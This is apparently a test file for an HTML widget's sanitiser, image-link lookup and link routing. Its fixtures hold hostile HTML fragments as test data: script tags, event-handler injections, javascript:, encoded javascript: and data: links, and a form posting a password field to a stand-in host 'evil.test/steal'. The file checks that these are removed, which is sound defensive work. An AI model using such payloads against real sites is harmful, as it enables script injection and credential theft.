/*
 * Checks the HTML widget in three layers: the sanitiser's output, the search for the link around
 * an image, and the taps that reach onLink in a rendered widget. Sanitiser results are parsed
 * again, so most assertions query elements and attributes instead of matching strings. Addresses
 * that may not stay in href but are still meant for the router are expected in data-link, and the
 * rendered tests follow such an address from the markup to the callback.
 */
import { fireEvent, render, screen } from '@testing-library/react';
import { HtmlWidget, imageLink, sanitizeHtml } from '@/ui/widgets/html_widget';

/**
 * Parses the sanitised string into a detached element, so the tests see the tree a browser would
 * build from it.
 */
function dom(html: string): HTMLElement {
  const host = document.createElement('div');
  host.innerHTML = sanitizeHtml(html);
  return host;
}

describe('sanitizeHtml against hostile fragments', () => {
  // The gone value is a selector that must match nothing afterwards. For links it is a[href], so
  // the anchor and its text may stay as long as the address goes. The encoded row hides a tab
  // inside the scheme; URL parsing drops tabs, so the address would still count as javascript: in
  // a browser.
  it.each([
    { name: 'a script element', html: '<p>hi</p><script>window.pwned = 1</script>', gone: 'script' },
    {
      name: 'an onerror handler',
      html: '<img src="https://x.test/a.png" onerror="window.pwned = 1">',
      gone: '[onerror]',
    },
    { name: 'an onclick handler', html: '<p onclick="window.pwned = 1">tap</p>', gone: '[onclick]' },
    { name: 'a javascript: link', html: '<a href="javascript:window.pwned=1">go</a>', gone: 'a[href]' },
    {
      name: 'an encoded javascript: link',
      html: '<a href="jav&#x09;ascript:alert(1)">go</a>',
      gone: 'a[href]',
    },
    {
      name: 'a data: link',
      html: '<a href="data:text/html,<script>alert(1)</script>">go</a>',
      gone: 'a[href]',
    },
    {
      name: 'SVG with a script',
      html: '<svg><script>window.pwned=1</script><circle r="1"/></svg>',
      gone: 'svg, script',
    },
    { name: 'SVG with onload', html: '<svg onload="window.pwned=1"></svg>', gone: 'svg' },
    {
      name: 'a form posting elsewhere',
      html: '<form action="https://evil.test/steal" method="post"><input name="pwd"><button>ok</button></form>',
      gone: 'form, input, button',
    },
    { name: 'a frame', html: '<iframe src="https://evil.test/"></iframe>', gone: 'iframe' },
    {
      name: 'an embed',
      html: '<object data="https://evil.test/x.swf"></object><embed src="x.swf">',
      gone: 'object, embed',
    },
    {
      name: 'a base that moves relative addresses',
      html: '<base href="https://evil.test/"><a href="https://x.test/">a</a>',
      gone: 'base',
    },
    {
      name: 'a meta refresh',
      html: '<meta http-equiv="refresh" content="0;url=https://evil.test/">',
      gone: 'meta',
    },
  ])('removes $name', ({ html, gone }) => {
    const host = dom(html);
    expect(host.querySelectorAll(gone)).toHaveLength(0);
    // The selector alone would miss a script whose tags were removed but whose body stayed behind
    // as text, so the markup is searched as well.
    expect(host.innerHTML).not.toMatch(/pwned|javascript:|evil\.test\/steal/);
  });

  it('keeps the notice itself, its pictures and the links the router understands', () => {
    const host = dom(
      '<p style="color:red">通知 <b>内容</b></p><img src="https://x.test/a.png">' +
        '<a href="https://op.test/a">web</a><a href="topic://7">topic</a><a href="copy://ABC">copy</a><a href="tel:10086">tel</a>',
    );
    expect(host.querySelector('b')?.textContent).toBe('内容');
    expect(host.querySelector('img')?.getAttribute('src')).toBe('https://x.test/a.png');
    // The list fixes both the order and the exact spelling of the addresses, custom schemes
    // included, because the scheme tells the router what to do.
    expect([...host.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([
      'https://op.test/a',
      'topic://7',
      'copy://ABC',
      'tel:10086',
    ]);
  });
});

describe('sanitizeHtml: style keeps what formats text and pictures', () => {
  // Gives null when the paragraph has no style attribute. A kept value of null below therefore
  // means that the whole attribute goes once no declaration survives, not that it stays empty.
  const styleOf = (style: string) =>
    dom(`<p style="${style}">x</p>`).querySelector('p')!.getAttribute('style');

  // Each declaration is judged by itself: of "position: fixed; top: 0; left: 0; color: blue" only
  // the colour is left. The value counts as much as the property, since a margin-top of 10px stays
  // while -400px goes, and a width of 50% stays while 100vw goes. Colours come back in the style
  // object's spelling, so #fff5e3 turns into rgb(255, 245, 227).
  it.each([
    { style: 'color: red', kept: 'color: red' },
    { style: 'font-size: 14px; font-weight: bold', kept: 'font-size: 14px; font-weight: bold' },
    { style: 'text-align: center; line-height: 1.8', kept: 'text-align: center; line-height: 1.8' },
    { style: 'margin-top: 10px; padding-left: 2em', kept: 'margin-top: 10px; padding-left: 2em' },
    { style: 'width: 50%; height: 120px', kept: 'width: 50%; height: 120px' },
    { style: 'background-color: #fff5e3', kept: 'background-color: rgb(255, 245, 227)' },
    { style: 'position: fixed; top: 0; left: 0; color: blue', kept: 'color: blue' },
    { style: 'position: absolute; right: 0; bottom: 0', kept: null },
    { style: 'z-index: 9999; transform: translateY(-100px)', kept: null },
    { style: 'width: 100vw; height: 100vh; color: red', kept: 'color: red' },
    { style: 'margin-top: -400px; font-size: 12px', kept: 'font-size: 12px' },
    { style: 'background-image: url(https://evil.test/t.png)', kept: null },
    { style: 'background-color: var(--x); color: red !important', kept: 'color: red' },
    { style: 'display: none; visibility: hidden; opacity: 0', kept: null },
  ])('"$style" keeps "$kept"', ({ style, kept }) => {
    expect(styleOf(style)).toBe(kept);
  });
});

describe('sanitizeHtml: links the browser cannot follow are kept for the router', () => {
  it.each([
    { href: 'www.fantu.test/news', kept: 'www.fantu.test/news' },
    { href: '/notice/12', kept: '/notice/12' },
    { href: 'weixin://dl/business', kept: 'weixin://dl/business' },
    { href: 'javascript:alert(1)', kept: null },
    { href: 'java&#x09;script:alert(1)', kept: null },
    { href: 'data:text/html,x', kept: null },
    { href: 'VBScript:msgbox(1)', kept: null },
  ])('$href', ({ href, kept }) => {
    const link = dom(`<a href="${href}">go</a>`).querySelector('a')!;
    expect(link.hasAttribute('href')).toBe(false);
    expect(link.getAttribute('data-link')).toBe(kept);
  });

  it('trusts no data-link of the server, and a tap or Enter on a kept link goes to the router', () => {
    // A data-link that arrives in the markup must not survive, since the widget treats that
    // attribute as an address to route. Only the sanitiser may set it.
    expect(dom('<a href="https://op.test/a" data-link="javascript:x">a</a>').innerHTML).not.toContain(
      'data-link',
    );
    const onLink = vi.fn();
    render(
      <HtmlWidget
        onLink={onLink}
        html={'<a href="www.fantu.test">官网</a><a href="/faq"><img alt="图" src="https://x.test/a.png"></a>'}
      />,
    );
    // An anchor without href has no link role of its own, so finding it by role shows that the
    // role was added.
    const link = screen.getByRole('link', { name: '官网' });
    fireEvent.click(link);
    // The keyDown event here does not lead to a click, so the second call in the list has to come
    // from a key handler.
    fireEvent.keyDown(link, { key: 'Enter' });
    fireEvent.click(screen.getByAltText('图'));
    // The tapped picture lies inside a kept link and must yield that link's address exactly once,
    // not once for the image and again for the anchor.
    expect(onLink.mock.calls).toEqual([['www.fantu.test'], ['www.fantu.test'], ['/faq']]);
  });
});

describe('image taps', () => {
  // The search climbs at most three ancestors. From the image through em and span, the anchor is
  // the third and is found; one div more makes it the fourth and the result is null. In the nested
  // row the parser closes the first anchor when the second opens, so the image has only the one
  // with the empty href around it.
  it.each([
    {
      name: 'an image in a link',
      html: '<a href="topic://1"><img src="https://x.test/a.png"></a>',
      link: 'topic://1',
    },
    {
      name: 'nested links in markup, which the parser splits: the empty one is nearest',
      html: '<a href="topic://2"><a href=""><img src="https://x.test/a.png"></a></a>',
      link: null,
    },
    {
      name: 'a link three levels up',
      html: '<a href="topic://3"><span><em><img src="https://x.test/a.png"></em></span></a>',
      link: 'topic://3',
    },
    {
      name: 'a link four levels up',
      html: '<a href="topic://4"><div><span><em><img src="https://x.test/a.png"></em></span></div></a>',
      link: null,
    },
  ])('$name', ({ html, link }) => {
    // Uses the raw markup without sanitizeHtml, so the result depends on the parser and imageLink
    // alone.
    const host = document.createElement('div');
    host.innerHTML = html;
    expect(imageLink(host.querySelector('img') as Element)).toBe(link);
  });

  // Parsed markup cannot nest anchors, so this tree is put together by hand. An empty href counts
  // as no link, and the search goes on from the first ancestor to the second.
  it('nested links built in the DOM: an empty inner href falls through to the outer one', () => {
    const outer = document.createElement('a');
    outer.setAttribute('href', 'topic://5');
    const inner = document.createElement('a');
    inner.setAttribute('href', '');
    const img = document.createElement('img');
    inner.appendChild(img);
    outer.appendChild(inner);
    expect(imageLink(img)).toBe('topic://5');
  });

  it('routes a tapped link and a tapped linked image; a plain image opens no link', () => {
    const onLink = vi.fn();
    render(
      <HtmlWidget
        onLink={onLink}
        html={
          '<a href="copy://X1">复制</a><a href="topic://8"><img alt="图一" src="https://x.test/a.png"></a><img alt="图二" src="https://x.test/b.png">'
        }
      />,
    );
    fireEvent.click(screen.getByText('复制'));
    fireEvent.click(screen.getByAltText('图一'));
    fireEvent.click(screen.getByAltText('图二'));
    // Three taps give two calls: the linked image reports the address around it, and the plain one
    // adds nothing.
    expect(onLink.mock.calls).toEqual([['copy://X1'], ['topic://8']]);
  });
});
